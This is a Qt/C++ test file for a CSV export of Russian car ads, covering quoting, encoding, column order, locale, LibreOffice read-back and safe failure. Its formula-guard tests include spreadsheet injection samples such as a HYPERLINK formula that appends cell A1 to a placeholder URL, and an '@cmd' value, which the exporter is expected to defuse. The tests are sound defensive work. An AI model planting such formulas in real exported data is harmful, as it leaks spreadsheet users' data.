// The CSV export: the file read back byte for byte, quoting, selection and
// order, encoding, and failures that leave an existing file alone.
#include "browser/data/AdRows.h"
#include "browser/data/CsvExport.h"
#include "browser/data/SpreadsheetExport.h"
#include "AdTestDb.h"

#include <QBuffer>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QXmlStreamReader>
#include <QTemporaryDir>
#include <QtTest>

namespace {

// Accepts limit bytes, then fails every write.
class FailingDevice : public QIODevice
{
public:
    // Opened right here, because QIODevice refuses writes on a closed device before writeData is
    // reached.
    explicit FailingDevice(qint64 limit) : m_left(limit) { open(QIODevice::WriteOnly); }

protected:
    qint64 readData(char*, qint64) override { return -1; }
    // A block is taken whole or refused whole: with 40 bytes left, 30 pass and leave 10, then 11
    // fail. A refusal leaves m_left as it was and sets the text that the export has to report.
    qint64 writeData(const char*, qint64 len) override
    {
        if (len > m_left) {
            setErrorString(QStringLiteral("disk full"));
            return -1;
        }
        m_left -= len;
        return len;
    }

private:
    qint64 m_left;
};

// The order matters to the tests: selectionKeepsListOrder takes the first two entries by index,
// and readBackInLibreOffice compares the first six cells by position.
QList<OutColumn> columns()
{
    return {{QStringLiteral("ID"), QStringLiteral("ID"), CellFormat::Number},
            {QStringLiteral("Марка авто"), QStringLiteral("Model"), CellFormat::Text},
            {QStringLiteral("Цена"), QStringLiteral("Price"), CellFormat::Number},
            {QStringLiteral("Дата публикации"), QStringLiteral("PubDate"), CellFormat::Date},
            {QStringLiteral("Металлик"), QStringLiteral("Metallic"), CellFormat::YesNo},
            {QStringLiteral("Время извлечения"), QStringLiteral("AddTime"), CellFormat::DateTime}};
}

} // namespace

// Runs the exports against a small ad table and compares the result with literal bytes, with the
// rows of readAdRows, or with what LibreOffice makes of the file. init builds the table afresh
// before each test, so a test may insert ads of its own, and cleanup drops it again. The query's
// columns, condition, order, ids and locale are what the tests vary.
class TestExport : public QObject
{
    Q_OBJECT
private:
    // Lives as long as the test object, so files written by one test are still there in the next;
    // only the database file is removed in cleanup.
    QTemporaryDir m_dir;
    QSqlDatabase m_db;

private slots:
    // Each case on a file and on the test run's server (AdTestDb.h).
    void initTestCase_data() { addEngineRows(); }
    void init()
    {
        QFETCH_GLOBAL(bool, server);
        // Has to be set before open, which goes by it to choose between the file and the server.
        adtestdb::onServer() = server;
        m_db = adtestdb::open(m_dir.filePath(QStringLiteral("ads.sqlite")), QStringLiteral("export"));
        // The tests rely on the IDs these rows get in order: 1 is ВАЗ 2106, 2 is Ока, 3 is ГАЗ
        // 3110. Their own ads start at 10 to stay clear of them.
        QVERIFY(adtestdb::create(
            m_db, {
                      QStringLiteral("'ВАЗ 2106 \"жигули\"', 'Изрук', '2004-05-01', 'ВАЗ 2106', 1500.5, 1995, -1, '', "
                                     "'2004-05-02 10:30:00'"),
                      QStringLiteral("'Ока', 'Шанс', NULL, 'Ока, белая', 900, 2001, 0, NULL, NULL"),
                      QStringLiteral("'Волга', 'Изрук', '2004-04-30', 'ГАЗ 3110', 150000, 2003, 0, NULL, NULL"),
                  }));
    }
    void cleanup()
    {
        m_db.close();
        // The member must let go of the connection before removeDatabase, or Qt warns that it is
        // still in use.
        m_db = QSqlDatabase();
        QSqlDatabase::removeDatabase(QStringLiteral("export"));
        QFile::remove(m_dir.filePath(QStringLiteral("ads.sqlite")));
    }

    void line_data()
    {
        QTest::addColumn<QStringList>("fields");
        QTest::addColumn<QByteArray>("line");
        QTest::newRow("plain") << QStringList{QStringLiteral("a"), QStringLiteral("b")}
                               << QByteArray("\"a\", \"b\"\r\n");
        QTest::newRow("quote inside value doubled")
            << QStringList{QStringLiteral("12\" диск")} << QByteArray("\"12\"\" диск\"\r\n");
        // The line feed inside the value stays a bare \n, while the line itself ends in \r\n. A
        // null string is written as an empty pair of quotes.
        QTest::newRow("comma and line break stay inside the quotes")
            << QStringList{QStringLiteral("x, y\nz"), QString()} << QByteArray("\"x, y\nz\", \"\"\r\n");
    }
    void line()
    {
        QFETCH(QStringList, fields);
        QFETCH(QByteArray, line);
        QCOMPARE(CsvWriter::line(fields), line);
    }

    void wholeListInOrder()
    {
        AdQuery q;
        q.columns = columns();
        // The value is bound to the placeholder. 1000 drops Ока at 900, and the descending price
        // puts 150000 (ID 3) ahead of 1500.5 (ID 1).
        q.where = QStringLiteral("Price > ?");
        q.whereValues = {1000};
        q.orderBy = QStringLiteral("Price Desc, ID");
        const QString path = m_dir.filePath(QStringLiteral("out.csv"));
        QString error;
        QVERIFY2(exportAdsCsvFile(path, m_db, q, &error), qPrintable(error));
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        // The file starts with the UTF-8 byte order mark, by which spreadsheets recognise the
        // encoding. Dates turn from 2004-04-30 into 30.04.2004, the time loses its seconds, a
        // stored -1 reads Да and 0 reads Нет, and NULL becomes an empty field.
        const QByteArray expected =
            QByteArray("\xEF\xBB\xBF") +
            QStringLiteral(
                "\"ID\", \"Марка авто\", \"Цена\", \"Дата публикации\", \"Металлик\", \"Время извлечения\"\r\n"
                "\"3\", \"ГАЗ 3110\", \"150000\", \"30.04.2004\", \"Нет\", \"\"\r\n"
                "\"1\", \"ВАЗ 2106\", \"1500.5\", \"01.05.2004\", \"Да\", \"02.05.2004 10:30\"\r\n")
                .toUtf8();
        QCOMPARE(f.readAll(), expected);
    }

    void selectionKeepsListOrder()
    {
        AdQuery q;
        q.columns = {columns().at(0), columns().at(1)};
        q.orderBy = QStringLiteral("Model, ID"); // the list's order wins
        // By Model, ГАЗ 3110 (ID 3) would come before Ока (ID 2). The expected lines have 2 first,
        // so with ids given the rows follow this list and not orderBy.
        q.ids = {2, 3};
        QBuffer buf;
        buf.open(QIODevice::WriteOnly);
        QString error;
        QVERIFY2(exportAdsCsv(&buf, m_db, q, &error), qPrintable(error));
        // Skips the three bytes of the byte order mark. As the last line ends in \r\n too, the
        // split leaves an empty string at the end, which the comparison expects.
        const QStringList lines = QString::fromUtf8(buf.data().mid(3)).split(QStringLiteral("\r\n"));
        QCOMPARE(lines, (QStringList{QStringLiteral("\"ID\", \"Марка авто\""), QStringLiteral("\"2\", \"Ока, белая\""),
                                     QStringLiteral("\"3\", \"ГАЗ 3110\""), QString()}));
    }

    void formulaStart_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("guarded");
        QTest::newRow("equals") << "=HYPERLINK(\"http://x/\"&A1)" << true;
        QTest::newRow("plus") << "+7 095 123-45-67" << true;
        QTest::newRow("minus") << "-10% скидка" << true;
        QTest::newRow("at") << "@SUM(A1)" << true;
        QTest::newRow("tab") << "\t=1+1" << true;
        QTest::newRow("carriage return") << "\r=1+1" << true;
        QTest::newRow("inside is harmless") << "Цена = 1500" << false;
        // Only the very first character counts: a blank before the equals sign is enough to leave
        // the text alone.
        QTest::newRow("leading blank") << " =1" << false;
        QTest::newRow("empty") << "" << false;
    }
    void formulaStart()
    {
        QFETCH(QString, text);
        QFETCH(bool, guarded);
        QCOMPARE(needsFormulaGuard(text), guarded);
        // The overload for UTF-8 bytes has to give the same answer as the one for QString.
        QCOMPARE(needsFormulaGuard(QByteArrayView(text.toUtf8())), guarded);
        QCOMPARE(guardFormula(text), guarded ? QLatin1Char('\'') + text : text);
    }

    // A page's text that starts like a formula reaches the file as text (the
    // apostrophe a spreadsheet reads as "this is text"); numbers, dates and
    // marks are written as they are, a negative price too.
    void formulasAreWrittenAsText()
    {
        // The column's format decides, not the look of the value: '-1' in the text column Model
        // gets the apostrophe, -5 in Price does not. '=1+1' in PubDate cannot be read as a date,
        // so it comes out as text and is guarded as well.
        QVERIFY(
            adtestdb::exec(m_db, QStringLiteral("INSERT INTO tblAd (ID, Ad, Model, Price, PubDate, Metallic) VALUES "
                                                "(10, '=HYPERLINK(\"http://x/?\"&A1)', '+7', -5, '=1+1', 0), "
                                                "(11, '@cmd', '-1', -0.5, '2004-05-01', -1), "
                                                "(12, '\tтаб', '\rcr', NULL, NULL, 0)")));
        AdQuery q;
        q.columns = {{QStringLiteral("Полный текст объявления"), QStringLiteral("Ad"), CellFormat::Text},
                     {QStringLiteral("Марка авто"), QStringLiteral("Model"), CellFormat::Text},
                     {QStringLiteral("Цена"), QStringLiteral("Price"), CellFormat::Number},
                     {QStringLiteral("Дата публикации"), QStringLiteral("PubDate"), CellFormat::Date},
                     {QStringLiteral("Металлик"), QStringLiteral("Metallic"), CellFormat::YesNo}};
        q.ids = {10, 11, 12};
        QBuffer buf;
        buf.open(QIODevice::WriteOnly);
        QString error;
        QVERIFY2(exportAdsCsv(&buf, m_db, q, &error), qPrintable(error));
        // The apostrophe goes inside the quotes, ahead of the value, and quotes within the value
        // are doubled as usual. The tab and the carriage return are kept after it.
        const QByteArray expected =
            QByteArray("\xEF\xBB\xBF") +
            QStringLiteral("\"Полный текст объявления\", \"Марка авто\", \"Цена\", \"Дата публикации\", "
                           "\"Металлик\"\r\n"
                           "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\", \"'+7\", \"-5\", \"'=1+1\", \"Нет\"\r\n"
                           "\"'@cmd\", \"'-1\", \"-0.5\", \"01.05.2004\", \"Да\"\r\n"
                           "\"'\tтаб\", \"'\rcr\", \"\", \"\", \"Нет\"\r\n")
                .toUtf8();
        QCOMPARE(buf.data(), expected);
    }

    // The engine's own path writes what the formatted rows say, for values
    // of every kind a column may hold.
    void fastPathWritesTheFormattedRows()
    {
        // SQLite lets a column hold values of other types, which the rows below depend on; a
        // server with typed columns would refuse them.
        if (adtestdb::onServer())
            QSKIP("values of another type than their column's are a file's");
        // Values that are easy to format in two different ways: 0.1 + 0.2 is not exactly 0.3 in a
        // double, 123456789012345678 is beyond the integers a double holds exactly, -0.0 has a
        // sign, '2004-5-1' lacks its leading zeros, x'41' is a blob, and words stand where
        // numbers, dates or marks belong.
        QVERIFY(adtestdb::exec(
            m_db,
            QStringLiteral(
                "INSERT INTO tblAd (ID, Ad, Model, Price, Year, PubDate, Metallic, Phone1, AddTime) VALUES "
                "(20, 'a \"b\" c', 123, 0.1 + 0.2, '12', '2004-5-1', 2, 5.5, '2004-05-02T10:30:00'), "
                "(21, x'41', 1e21, 1e-7, 'abc', 'вчера', 'да', '(095)1', '2004-05-02'), "
                "(22, '', 216000.0, 123456789012345678, 6336724, '2004-05-01 12:00', 0.0, '', '2004-05-02 10:30'), "
                "(23, 'Ё', 'x', -0.0, 1e300, NULL, 'x', NULL, 'x')")));
        // In the C locale and in the grid's Russian one.
        for (const QLocale& locale : {QLocale::c(), QLocale(QLocale::Russian, QLocale::Russia)}) {
            AdQuery q;
            q.columns = columns();
            q.columns += QList<OutColumn>{{QStringLiteral("Текст"), QStringLiteral("Ad"), CellFormat::Text},
                                          {QStringLiteral("Год"), QStringLiteral("Year"), CellFormat::Number},
                                          {QStringLiteral("Телефон"), QStringLiteral("Phone1"), CellFormat::Text}};
            q.ids = {20, 21, 22, 23};
            // The locale reaches both paths through the same query, so a number written with a
            // decimal comma by one must have it in the other.
            q.locale = locale;
            QBuffer buf;
            buf.open(QIODevice::WriteOnly);
            QString error;
            QVERIFY2(exportAdsCsv(&buf, m_db, q, &error), qPrintable(error));
            // The expected bytes are put together here from readAdRows and CsvWriter::line, so
            // this test demands that both paths agree. The exact text of a row is pinned by
            // wholeListInOrder.
            QByteArray expected = QByteArray("\xEF\xBB\xBF");
            QStringList heading;
            for (const OutColumn& c : q.columns)
                heading << c.caption;
            expected += CsvWriter::line(heading);
            QVERIFY(readAdRows(
                m_db, q,
                [&](const QStringList& row) {
                    expected += CsvWriter::line(row);
                    return true;
                },
                &error));
            QCOMPARE(QString::fromUtf8(buf.data()), QString::fromUtf8(expected));
        }
    }

    // The files as a spreadsheet reads them, with the import options that
    // match each format (Russian for the program's CSV, English for RFC 4180):
    // every number a number, every date a date, the texts whole.
    void readBackInLibreOffice_data()
    {
        QTest::addColumn<bool>("rfc");
        QTest::addColumn<QString>("options");
        // Separator, quote, UTF-8, from line 1, no column types, language,
        // quoted fields not forced to text, special numbers (dates) detected,
        // ..., spaces around fields removed, ..., no formulas evaluated.
        QTest::newRow("program's CSV, Russian") << false << "44,34,76,1,,1049,false,true,false,false,true,,false";
        QTest::newRow("RFC 4180, English") << true << "44,34,76,1,,1033,false,true,false,false,false,,false";
    }
    void readBackInLibreOffice()
    {
        QFETCH(bool, rfc);
        QFETCH(QString, options);
        const QString office = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (office.isEmpty())
            QSKIP("LibreOffice is not installed (scripts/install-deps.sh test installs it)");
        // 17 + 300 * 11 = 3317 characters, with commas that must not split the field and a blank
        // at the end that must survive the removal of spaces.
        const QString longText = QStringLiteral("Продаю ВАЗ 2106, ") + QStringLiteral("ухоженный, ").repeated(300);
        QVERIFY(adtestdb::exec(m_db, QStringLiteral("INSERT INTO tblAd (ID, Ad, Model, Price, PubDate, Metallic, "
                                                    "AddTime) VALUES (30, '") +
                                         longText +
                                         QStringLiteral("', 'МОСКВИЧ-2141', 3540.44, '2004-03-12', 0, "
                                                        "'2004-03-13 21:05:33')")));
        AdQuery q;
        q.columns = columns();
        q.columns << OutColumn{QStringLiteral("Полный текст объявления"), QStringLiteral("Ad"), CellFormat::Text};
        // One ad from init and the one just added, so the sheet has the heading in row 0, ad 1 in
        // row 1 and ad 30 in row 2.
        q.ids = {1, 30};
        q.locale = QLocale(QLocale::Russian, QLocale::Russia);
        const QString csv = m_dir.filePath(QStringLiteral("back.csv"));
        QString error;
        QVERIFY2(exportAdsFile(csv, rfc ? ExportFormat::CsvRfc : ExportFormat::Csv, m_db, q, &error),
                 qPrintable(error));

        QTemporaryDir out;
        QProcess p;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // LibreOffice passes a command on to an instance already running on the same profile; a
        // home inside the temporary directory keeps this run apart from a user's open office.
        env.insert(QStringLiteral("HOME"), out.filePath(QStringLiteral("home"))); // a profile of its own
        p.setProcessEnvironment(env);
        // The flat fods format is one plain XML file, so QXmlStreamReader can read it without
        // unpacking. The output takes the base name of the input, back.csv becoming back.fods.
        p.start(office,
                {QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:") + options,
                 QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"), out.path(), csv});
        QVERIFY(p.waitForFinished(120000));
        QFile sheet(out.filePath(QStringLiteral("back.fods")));
        // The exit code is not looked at: a failed conversion shows as a missing sheet, and what
        // LibreOffice wrote to standard error becomes the failure message.
        QVERIFY2(sheet.open(QIODevice::ReadOnly), p.readAllStandardError().constData());

        // Each cell as "type:value" (the value a number or date has, else the text).
        QList<QStringList> rows;
        QXmlStreamReader xml(&sheet);
        QString cell;
        while (!xml.atEnd()) {
            xml.readNext();
            if (xml.isStartElement() && xml.name() == QLatin1String("table-row")) {
                rows.append(QStringList());
            } else if (xml.isStartElement() && xml.name() == QLatin1String("table-cell")) {
                const auto a = xml.attributes();
                const QString type = a.value(QStringLiteral("office:value-type")).toString();
                // Numbers and dates carry their exact value in an attribute, independent of how
                // the cell displays it. A string cell has its text in child paragraphs, so it
                // starts as "string:" and is filled in further down.
                const QString value =
                    type == QLatin1String("float")  ? a.value(QStringLiteral("office:value")).toString()
                    : type == QLatin1String("date") ? a.value(QStringLiteral("office:date-value")).toString()
                                                    : QString();
                cell = type + QLatin1Char(':') + value;
                // Only a cell that has no type and is repeated is skipped. A single empty cell is
                // still added, as ":", so the cells after it keep their positions.
                if (type.isEmpty() && a.hasAttribute(QStringLiteral("table:number-columns-repeated")))
                    continue; // the sheet's blank rest
                rows.last() << cell;
            } else if (xml.isStartElement() && xml.name() == QLatin1String("p") && !rows.isEmpty() &&
                       !rows.last().isEmpty() && rows.last().last().startsWith(QLatin1String("string:"))) {
                // Reached for string cells alone, otherwise the displayed text of a number would
                // be added after its value. Child elements are included because LibreOffice may
                // wrap parts of a paragraph in them.
                rows.last().last() += xml.readElementText(QXmlStreamReader::IncludeChildElements);
            }
        }
        QVERIFY2(!xml.hasError(), qPrintable(xml.errorString()));
        // The heading and two ads; without this check the at() calls below could run past the end.
        QVERIFY(rows.size() >= 3);
        QCOMPARE(rows.at(0).first(), QStringLiteral("string:ID"));
        QCOMPARE(rows.at(1).mid(0, 6), (QStringList{"float:1", "string:ВАЗ 2106", "float:1500.5", "date:2004-05-01",
                                                    "string:Да", "date:2004-05-02T10:30:00"}));
        // The program's CSV writes 21:05:33 as 21:05, so the sheet gets zero seconds, while the
        // RFC 4180 file keeps the 33.
        QCOMPARE(rows.at(2).mid(0, 6),
                 (QStringList{"float:30", "string:МОСКВИЧ-2141", "float:3540.44", "date:2004-03-12", "string:Нет",
                              rfc ? "date:2004-03-13T21:05:33" : "date:2004-03-13T21:05:00"}));
        // value(6) gives an empty string if the row came out too short, so the comparison fails
        // where at(6) would abort the run.
        QCOMPARE(rows.at(2).value(6), QStringLiteral("string:") + longText);
    }

    void failedWriteLeavesOldFile()
    {
        const QString path = m_dir.filePath(QStringLiteral("old.csv"));
        {
            // The inner block closes the file, so "old" is on disk before the export is pointed at
            // the same path.
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write("old");
        }
        AdQuery q;
        q.columns = columns();
        // The column does not exist, so the query itself fails, and by then the old file must not
        // have been emptied or replaced.
        q.where = QStringLiteral("NoSuchColumn = 1");
        QString error;
        QVERIFY(!exportAdsCsvFile(path, m_db, q, &error));
        QVERIFY(!error.isEmpty());
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), QByteArray("old"));

        // 40 bytes end within the heading: the byte order mark takes 3, "ID" with comma and blank
        // 6, "Марка авто" 23 and "Цена" 12, together 44. The write therefore fails whatever the
        // size of the blocks.
        FailingDevice dev(40);
        error.clear();
        // With the bad condition still set, the query would fail first and the device would never
        // be tried.
        q.where.clear();
        QVERIFY(!exportAdsCsv(&dev, m_db, q, &error));
        // The device's own error text must arrive unchanged, so that the user learns the cause.
        QCOMPARE(error, QStringLiteral("disk full"));
    }
};

QTEST_GUILESS_MAIN(TestExport)
#include "tst_export.moc"
